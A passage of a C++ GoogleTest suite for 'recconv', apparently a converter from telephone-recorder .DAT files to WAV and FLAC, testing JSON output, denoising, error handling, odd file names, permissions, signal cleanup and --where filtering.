                              "d[1][\"marks\"]]\n"
                              "assert odd == [(None, -9223372036854775.808, None, None), (None, -1.5, None, None), "
                              "(None, 9223372036854775.806, None, 9223372036854775.807)], odd\n"
                              "'";
    // The shell exits 0 only if the cd works and every assert in the script passes.
    EXPECT_EQ(std::system(check.c_str()), 0) << csv.out << "\n" << json.out;
}

TEST_F(RecconvTest, JsonIsValidForAnyNameAndKeepsTheExactBytesOfInvalidUtf8) {
    if (std::system("python3 -c '' 2>/dev/null") != 0)
        GTEST_SKIP() << "python3 (the JSON checker) is missing";
    // Holds a double quote, a backslash followed by u, a tab, the control byte 0x01 and two
    // multibyte UTF-8 characters, each of which must be escaped or kept in valid JSON.
    const std::string odd = "P-\"q\\uo\"te\t\x01 \xe5\xbd\x95\xe9\x9f\xb3.DAT";
    // 0xFF and a lone 0xC3 are not valid UTF-8.
    const std::string invalid = std::string("V-bad\xff\xc3(.DAT");
    Copy("P-0003.DAT", odd);
    Copy("V-0002.DAT", invalid);
    // One 34-byte record of zeros: 160 samples, with its signature missing.
    Make("g.DAT", Bytes(34, 0));

    // With --json, a JSON array with one entry for each recording is written to standard output.
    const RunResult r = Run({"--json", "--", odd, invalid, "g.DAT"});
    ASSERT_EQ(r.exitCode, 0) << r.err;
    // Written to a file for Python to read.
    WriteFile(Path("out.json"), Bytes(r.out.begin(), r.out.end()));
    // Python's parser is strict JSON; the script states what must be in it.
    const std::string check = "cd '" + folder_ +
                              "' && python3 -c '\n"
                              "import json, sys\n"
                              "d = json.load(open(\"out.json\", encoding=\"utf-8\"))\n"
                              "assert [e[\"decoder\"] for e in d] == [\"oki\", \"ima\", \"gsm\"], d\n"
                              "assert d[0][\"path\"] == \"P-\\\"q\\\\uo\\\"te\\t\\x01 \\u5f55\\u97f3.DAT\" and "
                              "\"pathHex\" not in d[0], d[0]\n"
                              "assert d[0][\"samples\"] == 71680 and d[0][\"seconds\"] == 8.96, d[0]\n"
                              "assert d[1][\"path\"] == \"V-bad\\ufffd\\ufffd(.DAT\", d[1]\n"
                              "assert bytes.fromhex(d[1][\"pathHex\"]) == b\"V-bad\\xff\\xc3(.DAT\", d[1]\n"
                              "assert d[2][\"samples\"] == 160 and d[2][\"recordsWithWrongSignature\"] == 1, d[2]\n"
                              "'";
    // The exit status is 0 only if Python parsed the file and every assert held. The valid name
    // has no pathHex. The invalid one shows replacement characters in path and its exact bytes in
    // pathHex.
    EXPECT_EQ(std::system(check.c_str()), 0) << r.out;
}

TEST_F(RecconvTest, SkipExistingLeavesFinishedOutputsAlone) {
    // Three copies of the P- sample, each converting to 44 + 143360 bytes.
    Copy("P-0003.DAT", "P-1.DAT");
    Copy("P-0003.DAT", "P-2.DAT");
    Copy("P-0003.DAT", "P-3.DAT");
    ASSERT_EQ(Run({"-q", "P-1.DAT"}).exitCode, 0);
    // Modification time of a complete output, to prove below that it was not rewritten.
    const std::filesystem::file_time_type finished = fs::last_write_time(Path("P-1.wav"));
    Make("P-3.wav", {'o', 'l', 'd'});  // what a crash can leave under the final name
    // P-1.wav is whole, P-2.wav does not exist, and P-3.wav is too short.
    const RunResult skipping = Run({"-q", "--skip-existing", "P-1.DAT", "P-2.DAT", "P-3.DAT"});
    ASSERT_EQ(skipping.exitCode, 0) << skipping.err;
    EXPECT_EQ(fs::last_write_time(Path("P-1.wav")), finished) << "a whole output is kept";
    EXPECT_EQ(ReadFile(Path("P-2.wav")).size(), 44u + 143360);
    // The 3-byte file is replaced by a full conversion, not kept.
    EXPECT_EQ(ReadFile(Path("P-3.wav")).size(), 44u + 143360) << "an output that is not whole is converted again";

    // Converting again without --skip-existing writes P-1.wav anew, so its time moves forward.
    ASSERT_EQ(Run({"P-1.DAT"}).exitCode, 0);
    EXPECT_GT(fs::last_write_time(Path("P-1.wav")), finished) << "without the option an old output is replaced";
}

// The player's hiss reduction on the way to a file: a V- recording of two sample calls between pauses,
// with white hiss 10 dB below the speech, converted plainly and with --denoise to each lossless kind.
TEST_F(RecconvTest, DenoiseQuietensThePausesAndKeepsEverySampleInItsPlace) {
    namespace hc = recplay::hissy_call;
    // The clean call with pauses; Measure uses it below to tell pause from speech.
    const hc::Call call = hc::PausesAndSpeech();
    // The hiss is added 10 dB below the speech and encoded as IMA into a V- file.
    Make("V-hiss.DAT", recplay::test::EncodeIma(hc::WithHiss(call, 10)));
    // The samples of a WAV, or of a FLAC through the reference decoder.
    const auto samplesOf = [&](const std::string& name) {
        std::string wav = name;
        if (name.ends_with(".flac")) {
            wav = name + ".wav";
            // -d decodes, -f overwrites an earlier decode, and -s keeps the tool quiet.
            const std::string command = "flac -s -d -f -o '" + Path(wav) + "' '" + Path(name) + "'";
            EXPECT_EQ(std::system(command.c_str()), 0) << command;
        }
        const Bytes data = DataOf(ReadFile(Path(wav)));
        hc::Samples samples(data.size() / 2);
        for (std::size_t i = 0; i < samples.size(); ++i)
            samples[i] = static_cast<std::int16_t>(data[2 * i] | data[2 * i + 1] << 8);
        return samples;
    };
    // Each kind is copied into a std::string, so it can be joined to file names.
    for (const std::string kind : {"wav", "flac"}) {
        SCOPED_TRACE(kind);
        const RunResult plain = Run({"-q", "-o", "plain." + kind, "V-hiss.DAT"});
        ASSERT_EQ(plain.exitCode, 0) << plain.err;
        const RunResult denoised = Run({"-q", "--denoise", "-o", "denoised." + kind, "V-hiss.DAT"});
        ASSERT_EQ(denoised.exitCode, 0) << denoised.err;
        const hc::Samples before = samplesOf("plain." + kind), after = samplesOf("denoised." + kind);
        // The output must cover the whole clean call, or Measure would read past it.
        ASSERT_GE(before.size(), call.clean.size());
        // Equal sample counts: denoising neither adds nor drops samples.
        EXPECT_EQ(after.size(), before.size());
        const hc::Levels was = hc::Measure(before, call), is = hc::Measure(after, call);
        // Printed for information only; the checks follow.
        std::printf("%s: pauses %.1f -> %.1f dBFS, speech %.1f -> %.1f dBFS\n", kind.c_str(), was.pauseDb, is.pauseDb,
                    was.speechDb, is.speechDb);
        // The pauses must fall by more than 10 dB while the speech loses less than 3 dB.
        EXPECT_LT(is.pauseDb, was.pauseDb - 10);
        EXPECT_GT(is.speechDb, was.speechDb - 3) << "the speech itself stays";
    }
}

TEST_F(RecconvTest, BadUsageExitsTwoAndWritesNothing) {
    // Every usage rule is in options_test's table; these prove how the program tells one.
    Copy("P-0003.DAT", "P-1.DAT");
    // Two recordings, for the case of -o with more than one.
    Copy("P-0003.DAT", "P-2.DAT");
    const auto before = Listing();
    const struct {
        // Command-line arguments of one bad use.
        std::vector<std::string> args;
        // Text that must appear somewhere in standard error.
        const char* message;
    } cases[] = {
        {{}, "recconv: no recording given\nTry 'recconv --help' for more information.\n"},
        {{"P-1.DAT", "--bogus"}, "unknown option '--bogus'"},
        {{"-o", "x.wav", "P-1.DAT", "P-2.DAT"}, "-o takes exactly one recording"},
        {{"--info=yes", "P-1.DAT"}, "option '--info=yes' takes no argument"},
        {{"--denoise", "--clip", "0-1", "P-1.DAT"}, "--denoise changes the samples"},
    };
    // Each bad use must exit 2 and say why.
    for (const auto& c : cases) {
        const RunResult r = Run(c.args);
        EXPECT_EQ(r.exitCode, 2) << c.message;
        EXPECT_NE(r.err.find(c.message), std::string::npos) << r.err;
    }
    // None of the bad uses may create or remove a file.
    EXPECT_EQ(Listing(), before);

    // Help goes to standard output and exits 0, unlike a usage error.
    const RunResult help = Run({"--help"});
    EXPECT_EQ(help.exitCode, 0);
    EXPECT_NE(help.out.find("Usage: recconv"), std::string::npos);
    const RunResult version = Run({"--version"});
    EXPECT_EQ(version.exitCode, 0);
    // The version line is matched exactly, against the version the test was built with.
    EXPECT_EQ(version.out, std::string("recconv ") + RECPLAY_VERSION + "\n");
}

TEST_F(RecconvTest, VerboseLogsWhyEachConversionFailedAndWhatTheContentCheckFound) {
    Copy("0001.DAT", "call.DAT");
    // Given as GSM by its name, while its content is V-.
    Copy("V-0002.DAT", "renamed.DAT");  // V- bytes under a GSM name
    Make("P-short.DAT", Bytes(10, 0));
    // Shared by the verbose run and the quiet run below.
    const std::vector<std::string> inputs = {"-d", "out", "call.DAT", "renamed.DAT", "P-short.DAT", "missing.DAT"};
    std::vector<std::string> verbose = inputs;
    // -v comes first, before -d.
    verbose.insert(verbose.begin(), "-v");
    const RunResult r = Run(verbose);
    EXPECT_EQ(r.exitCode, 1) << r.err;
    // Each expected line is matched by its start, because the converted and content-check lines
    // end in varying detail after the parenthesis.
    for (const char* line : {
             "recconv: conversion: converted: call.DAT as GSM to out/call.wav (",
             "recconv: conversion: content check: renamed.DAT: content looks like V-, name says GSM (",
             "recconv: conversion: warning: failed: P-short.DAT: no audio: shorter than one record or block of its "
             "encoding (no audio)\n",
             "recconv: conversion: warning: failed: missing.DAT: No such file or directory (not found, errno 2)\n",
         })
        EXPECT_NE(r.err.find(line), std::string::npos) << line << "\nin:\n" << r.err;

    // The same inputs without -v still fail with 1, because of P-short.DAT and missing.DAT.
    const RunResult quiet = Run(inputs);
    EXPECT_EQ(quiet.exitCode, 1);
    EXPECT_EQ(quiet.err.find("recconv: conversion:"), std::string::npos) << "without -v nothing is logged:\n"
                                                                         << quiet.err;
}

TEST_F(RecconvTest, ShortAndBrokenInputsAreHandledAndReported) {
    fs::create_directory(Path("folder"));
    // A .wav input whose output name would be itself.
    Make("X.wav", Bytes(100, 7));
    // 160 zero bytes, a whole P- input, used as the source of the -o cases.
    Make("P-self.DAT", Bytes(160, 0));
    const struct {
        const char* name;   // recording created for the case (empty: none)
        std::size_t bytes;  // its size (zeros)
        std::vector<std::string> args;
        int exitCode;
        const char* message;  // expected on standard error (empty: none)
        const char* output;   // its expected output
        long outputBytes;     // -1: the output must not exist
    } cases[] = {
        {"P-empty.DAT", 0, {"P-empty.DAT"}, 1, "recconv: P-empty.DAT: no audio", "P-empty.wav", -1},
        {"P-part.DAT", 79, {"P-part.DAT"}, 1, "recconv: P-part.DAT: no audio", "P-part.wav", -1},
        {"P-tail.DAT",
         165,
         {"P-tail.DAT"},
         0,
         "recconv: P-tail.DAT: 5 bytes after the last whole block left over\n",
         "P-tail.wav",
         44 + 640},
        {"V-part.DAT", 255, {"V-part.DAT"}, 1, "recconv: V-part.DAT: no audio", "V-part.wav", -1},
        {"V-tail.DAT",
         300,
         {"V-tail.DAT"},
         0,
         "recconv: V-tail.DAT: 44 bytes after the last whole block left over",
         "V-tail.wav",
         44 + 1010},
        {"gsm-part.DAT", 33, {"gsm-part.DAT"}, 1, "recconv: gsm-part.DAT: no audio", "gsm-part.wav", -1},
        {"", 0, {"missing.DAT"}, 1, "recconv: missing.DAT: No such file or directory", "missing.wav", -1},
        {"", 0, {"-o", "f.wav", "folder"}, 1, "recconv: folder: is a directory", "f.wav", -1},
        {"", 0, {"-o", "/dev/full", "P-self.DAT"}, 3, "/dev/full: No space left on device", "", -1},
        {"", 0, {"X.wav"}, 1, "recconv: X.wav: its WAV file X.wav would replace the recording itself", "", -1},
        {"", 0, {"-o", "P-self.DAT", "P-self.DAT"}, 1, "would replace the recording itself", "", -1},
        {"", 0, {"-o", "no/such/folder/x.wav", "P-self.DAT"}, 1, "No such file or directory", "", -1},
    };
    // P-tail: 165 bytes leave 5 over, and 160 bytes × 4 give 640 bytes of samples. V-tail: 300
    // bytes leave 44 over, and one 256-byte block gives 505 samples, which is 1010 bytes. GSM
    // needs 34 bytes, so 33 give no audio.
    for (const auto& c : cases) {
        SCOPED_TRACE(c.args.back());
        // An empty name means the case creates no recording.
        if (c.name[0] != '\0')
            Make(c.name, Bytes(c.bytes, 0));
        // Taken per case, after this case's recording exists.
        const Snapshot inputs = Take();
        const RunResult r = Run(c.args);
        EXPECT_EQ(r.exitCode, c.exitCode) << r.err;
        // An empty message means standard error must be empty.
        if (c.message[0] != '\0')
            EXPECT_NE(r.err.find(c.message), std::string::npos) << r.err;
        else
            EXPECT_EQ(r.err, "");
        // An output that must not exist after a failure.
        if (c.output[0] != '\0' && c.outputBytes < 0) {
            EXPECT_FALSE(fs::exists(Path(c.output)));
        }
        if (c.output[0] != '\0' && c.outputBytes >= 0) {
            const Bytes wav = ReadFile(Path(c.output));
            ASSERT_EQ(wav.size(), static_cast<std::size_t>(c.outputBytes));
            // The header must describe exactly the data written.
            EXPECT_EQ(Bytes(wav.begin(), wav.begin() + 44),
                      ExpectedHeader(static_cast<std::uint32_t>(wav.size() - 44)));
        }
        ExpectUntouched(inputs);
    }
    // Naming a missing recording must not create it.
    EXPECT_FALSE(fs::exists(Path("missing.DAT"))) << "a missing recording must not be created";

    // 1 GiB + 80 bytes of P- codes give 4 GiB + 320 bytes of samples: more than a WAV header can
    // describe. A sparse file shows it without writing a gigabyte.
    const int fd = ::open(Path("P-huge.DAT").c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
    ASSERT_GE(fd, 0);
    // The off_t arithmetic keeps 2^30 + 80 out of int; at four bytes of samples per input byte,
    // this gives 2^32 + 320 bytes.
    ASSERT_EQ(::ftruncate(fd, (off_t{1} << 30) + 80), 0);
    ::close(fd);
    const RunResult huge = Run({"P-huge.DAT"});
    EXPECT_EQ(huge.exitCode, 1);
    EXPECT_NE(huge.err.find("recconv: P-huge.DAT: too long for a WAV file"), std::string::npos) << huge.err;
    EXPECT_FALSE(fs::exists(Path("P-huge.wav")));
    // After -o /dev/full, the device must still be a character device, not replaced by a regular
    // file.
    struct stat st {};
    ASSERT_EQ(::stat("/dev/full", &st), 0);
    EXPECT_TRUE(S_ISCHR(st.st_mode)) << "/dev/full was replaced";
    // No temporary file may be left over from any case above.
    for (const std::string& name : Listing())
        EXPECT_FALSE(name.ends_with(".tmp")) << "left behind: " << name;
}

TEST_F(RecconvTest, NamesWithSpacesLeadingDashesAndChineseCharacters) {
    Copy("P-0003.DAT", "P- with  spaces.DAT");
    Copy("V-0002.DAT", "V-录音 文件.DAT");
    Copy("0001.DAT", "-o.DAT");
    Copy("P-0003.DAT", "dir with space/P-通话.dat");
    // -j 2 converts in parallel; -- makes -o.DAT a recording, and the folder name contains a
    // space.
    const RunResult r = Run({"-j", "2", "--", "P- with  spaces.DAT", "V-录音 文件.DAT", "-o.DAT", "dir with space"});
    ASSERT_EQ(r.exitCode, 0) << r.err;
    EXPECT_TRUE(DataOf(ReadFile(Path("P- with  spaces.wav"))) == ReadFile(SamplePath("P-0003.DAT.pcm")));
    EXPECT_TRUE(DataOf(ReadFile(Path("V-录音 文件.wav"))) == ReadFile(SamplePath("V-0002.DAT.pcm")));
    // -o.DAT is read as GSM, giving 96480 16-bit samples after the header.
    EXPECT_EQ(fs::file_size(Path("-o.wav")), 44u + 96480 * 2);
    EXPECT_TRUE(DataOf(ReadFile(Path("dir with space/P-通话.wav"))) == ReadFile(SamplePath("P-0003.DAT.pcm")));
}

TEST_F(RecconvTest, OneFailureDoesNotStopTheOthers) {
    Copy("P-0003.DAT", "a/P-1.DAT");
    Copy("V-0002.DAT", "a/V-2.DAT");
    Copy("V-0002.DAT", "a/V-2.dat");  // would write the same V-2.wav: refused, not overwritten
    Copy("P-0003.DAT", "b/P-3.DAT");
    // The folder, a missing file and a single file, with three jobs in parallel.
    const RunResult r = Run({"-j", "3", "a", "missing.DAT", "b/P-3.DAT"});
    EXPECT_EQ(r.exitCode, 1);
    EXPECT_NE(r.err.find("recconv: missing.DAT: No such file or directory\n"), std::string::npos) << r.err;
    // Two names that differ only in the case of .DAT would both write a/V-2.wav; the second is
    // refused.
    EXPECT_NE(r.err.find("recconv: a/V-2.dat: its WAV file a/V-2.wav would also be the WAV file of a/V-2.DAT"),
              std::string::npos)
        << r.err;
    // Converted are a/P-1, a/V-2.DAT and b/P-3; failed are missing.DAT and a/V-2.dat.
    EXPECT_NE(r.err.find("recconv: 3 converted, 0 skipped, 2 failed; "), std::string::npos) << r.err;
    // Two failures and the summary, and the notes on the P- copies' 16 bytes after the last block.
    EXPECT_EQ(std::count(r.err.begin(), r.err.end(), '\n'), 5) << r.err;
    // The P- copies' note about the leftover bytes.
    EXPECT_NE(r.err.find("recconv: b/P-3.DAT: 16 bytes after the last whole block left over\n"), std::string::npos);
    // The failures around it do not affect this output.
    EXPECT_EQ(fs::file_size(Path("a/P-1.wav")), 44u + 143360);
    EXPECT_TRUE(DataOf(ReadFile(Path("a/V-2.wav"))) == ReadFile(SamplePath("V-0002.DAT.pcm")));
    EXPECT_EQ(fs::file_size(Path("b/P-3.wav")), 44u + 143360);
}

// Permission cases only mean something for a user that permissions stop; root runs them as nobody.
TEST_F(RecconvTest, UnreadableRecordingAndReadOnlyFolderFailCleanly) {
    // Only root is dropped to nobody; any other user already meets the permissions.
    const bool root = ::geteuid() == 0;
    if (root) {
        // A first run shows whether nobody can reach and run the binary at all.
        const RunResult probe = Run({"--version"}, true);
        if (probe.exitCode != 0)
            GTEST_SKIP() << "recconv cannot be run as the unprivileged user nobody here";
    }
    Copy("P-0003.DAT", "P-secret.DAT");
    // Even the owner cannot read the file now, unless running as root.
    ASSERT_EQ(::chmod(Path("P-secret.DAT").c_str(), 0000), 0);
    Copy("P-0003.DAT", "ro/P-1.DAT");
    // A folder that the runs can read but not write.
    ASSERT_EQ(::chmod(Path("ro").c_str(), 0555), 0);
    // The mode changes above are in place before this snapshot.
    const Snapshot inputs = Take();

    const RunResult unreadable = Run({"P-secret.DAT"}, root);
    EXPECT_EQ(unreadable.exitCode, 1);
    EXPECT_NE(unreadable.err.find("recconv: P-secret.DAT: Permission denied"), std::string::npos) << unreadable.err;
    // A recording that cannot be read leaves no output behind.
    EXPECT_FALSE(fs::exists(Path("P-secret.wav")));

    const RunResult readOnly = Run({"ro/P-1.DAT"}, root);
    EXPECT_EQ(readOnly.exitCode, 1) << "a retry meets the same permissions";
    EXPECT_NE(readOnly.err.find("recconv: ro/P-1.DAT: cannot write ro/P-1.wav: Permission denied"), std::string::npos)
        << readOnly.err;
    // Nothing is left in the read-only folder, not even a temporary file.
    EXPECT_EQ(Listing("ro"), (std::set<std::string>{"P-1.DAT"}));
    ExpectUntouched(inputs);
}

// An interrupted conversion removes its temporary file and leaves nothing under the final name.
// Where the file system has unnamed files the output in flight has no name at all: it shows only
// among the process's open files, as "run/#NUMBER (deleted)".
TEST_F(RecconvTest, SignalRemovesTheTemporaryInFlight) {
    // Every signal in the list must remove the temporary file and end the process with that
    // signal.
    for (const int signal : {SIGTERM, SIGINT, SIGQUIT}) {
        SCOPED_TRACE(signal);
        // A fresh folder for each signal, so the final listing shows only this round's files.
        fs::remove_all(Path("run"));
        fs::create_directory(Path("run"));
        // A long recording (sparse, 64 MiB -> 256 MiB of WAV) keeps the conversion busy for a while.
        const int fd = ::open(Path("run/P-long.DAT").c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
        ASSERT_GE(fd, 0);
        // 64 << 20 bytes is 64 MiB, which fits in an int.
        ASSERT_EQ(::ftruncate(fd, 64 << 20), 0);
        ::close(fd);

        // Started with Child rather than Run, so the test can signal it mid-conversion.
        Child child({"-q", "run/P-long.DAT"}, RunOptions{folder_, false});
        bool sawTemporary = false;
        // Bounds the wait for the temporary file to appear.
        const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(20);
        // /proc/PID/fd holds one symlink for each file the child has open.
        const std::string openFiles = "/proc/" + std::to_string(child.Pid()) + "/fd";
        while (!sawTemporary && std::chrono::steady_clock::now() < deadline) {
            // A named temporary file starts with a dot and the final name.
            for (const auto& entry : fs::directory_iterator(Path("run")))
                if (entry.path().filename().string().starts_with(".P-long.wav."))
                    sawTemporary = true;
            std::error_code ec;
            // The child may exit or close files while the loop reads; errors just skip an entry.
            for (const auto& entry : fs::directory_iterator(openFiles, ec)) {
                const std::string target = fs::read_symlink(entry.path(), ec).string();
                // An unnamed file's link points to run/# followed by a number.
                if (target.starts_with(Path("run/#")) || target.starts_with(Path("run/.P-long.wav.")))
                    sawTemporary = true;
            }
            if (!sawTemporary)
                std::this_thread::sleep_for(std::chrono::microseconds(200));
        }
        ASSERT_TRUE(sawTemporary) << "no temporary file appeared";
        ::kill(child.Pid(), signal);
        const RunResult r = child.Wait();
        // A conversion that finished first has nothing left to remove.
        if (r.exitCode == 0)
            GTEST_SKIP() << "the conversion finished before the signal arrived";
        // The process must die by the signal itself, after removing its temporary file.
        EXPECT_EQ(r.exitCode, 128 + signal);
        // Only the recording remains: no temporary file and no final WAV.
        EXPECT_EQ(Listing("run"), (std::set<std::string>{"P-long.DAT"}));
    }
}

// The table of calls the window's tests sort and filter (tests/support/call_table.h): --where picks
// the same calls, its figures put them in the same order, and its paths feed --files-from.
TEST_F(RecconvTest, WherePicksWhatTheListPicksAndFeedsFilesFrom) {
    recplay::test::ScopedEnvironment environment;
    // Points the child and the store below at the same data folder.
    environment.Set("XDG_DATA_HOME", Path("data"));
    fs::create_directories(Path("calls"));
    // Writes the table's recordings into calls/.
    ASSERT_TRUE(recplay::test::WriteCallTable(Path("calls/")));
    // Runs --where on the folder and returns the lines it prints, one path each.
    const auto picked = [&](const std::string& where) {
        const RunResult r = Run({"--where", where, "calls"});
        EXPECT_EQ(r.exitCode, 0) << where << ": " << r.err;
        std::set<std::string> lines;
        for (std::size_t at = 0, end; (end = r.out.find('\n', at)) != std::string::npos; at = end + 1)
            lines.insert(r.out.substr(at, end - at));
        return lines;
    };
    // The picks come from the same table the window's tests use.
    for (const recplay::test::TablePick& pick : recplay::test::TablePicks()) {
        std::set<std::string> expected;
        for (const std::string& name : pick.picked)
            expected.insert("calls/" + name);
        EXPECT_EQ(picked(pick.where), expected) << "--where " << pick.where;
    }

    // In the order of the longest silence --info measures, longest first (alike: by name, as the
    // list turns it round), they stand as the list sorted them.
    const RunResult json = Run({"--where", "", "--json", "calls"});
    ASSERT_EQ(json.exitCode, 0) << json.err;
    std::vector<std::pair<double, std::string>> bySilence;
    // Scans the JSON text without parsing it: for each path, the next longestSilenceSeconds
    // belongs to that entry, and moving to silenceAt starts the next search after it.
    for (std::size_t at = 0; (at = json.out.find("\"path\": \"calls/", at)) != std::string::npos;) {
        const std::size_t nameAt = at + std::strlen("\"path\": \"calls/");
        const std::string name = json.out.substr(nameAt, json.out.find('"', nameAt) - nameAt);
        const std::size_t silenceAt = json.out.find("\"longestSilenceSeconds\": ", at);
        ASSERT_NE(silenceAt, std::string::npos) << json.out;
        bySilence.emplace_back(std::stod(json.out.substr(silenceAt + std::strlen("\"longestSilenceSeconds\": "))),
                               name);
        at = silenceAt;
    }
    // Sorting with reverse iterators orders longest silence first and, on equal silence, the name
    // that sorts later first.
    std::sort(bySilence.rbegin(), bySilence.rend());
    std::vector<std::string> order;
    for (const auto& [silence, name] : bySilence)
        order.push_back(name);
    // The first pick's list is compared as an ordered list of names.
    EXPECT_EQ(order, recplay::test::TablePicks().front().picked) << json.out;

    // Reviewed, marked and noted in the player's database: read, never written.
    {
        recplay::MarksStore store;
        ASSERT_TRUE(store.Open(recplay::DefaultMarksDatabase())) << store.LastError();
        const auto talk = recplay::IdentifyRecording(Path("calls/V-talk.DAT"), nullptr);
        const auto quiet = recplay::IdentifyRecording(Path("calls/V-quiet.DAT"), nullptr);
        ASSERT_TRUE(talk && quiet);
        // A reviewed call, with no marks.
        ASSERT_TRUE(store.SetReviewed(*talk, {1700000000, recplay::ReviewedBy::Reviewer}));
        // The note has a capital R; the lower-case condition below still finds it.
        ASSERT_TRUE(store.AddMark(*quiet, 1000, "asks for a Refund"));
    }
    // The raw bytes, to prove that --where only reads the database.
    const Bytes database = ReadFile(Path("data/recplay/marks.sqlite"));
    EXPECT_EQ(picked("reviewed"), std::set<std::string>{"calls/V-talk.DAT"});
    // Several words in one condition must all hold for a call to be picked.
    EXPECT_EQ(picked("speech unreviewed silence<10"), (std::set<std::string>{"calls/V-quiet.DAT", "calls/V-loud.DAT"}));
    EXPECT_EQ(picked("marked"), std::set<std::string>{"calls/V-quiet.DAT"});
    EXPECT_EQ(picked("refund"), std::set<std::string>{"calls/V-quiet.DAT"});
    // The database file is byte for byte unchanged.
    EXPECT_EQ(ReadFile(Path("data/recplay/marks.sqlite")), database);

    // The paths printed are a list --files-from converts.
    const RunResult silent = Run({"--where", "nospeech", "calls"});
    // The printed paths are written to a file as they are.
    WriteFile(Path("silent.txt"), Bytes(silent.out.begin(), silent.out.end()));
    // Each listed path keeps its folder, so it is mirrored as calls/ below out.
    const RunResult converted = Run({"-q", "--files-from", "silent.txt", "-d", "out"});
    EXPECT_EQ(converted.exitCode, 0) << converted.err;
    EXPECT_EQ(Listing("out"), (std::set<std::string>{"calls/", "calls/V-silence.wav"}));

    // Conditions that cannot be meant are bad usage, said before anything is read.
    const RunResult bad = Run({"--where", "silence>ten", "calls"});
    // A bad condition is a usage error, exit 2, and its message quotes the condition.
    EXPECT_EQ(bad.exitCode, 2);
    EXPECT_NE(bad.err.find("--where 'silence>ten'"), std::string::npos) << bad.err;
}

}  // namespace
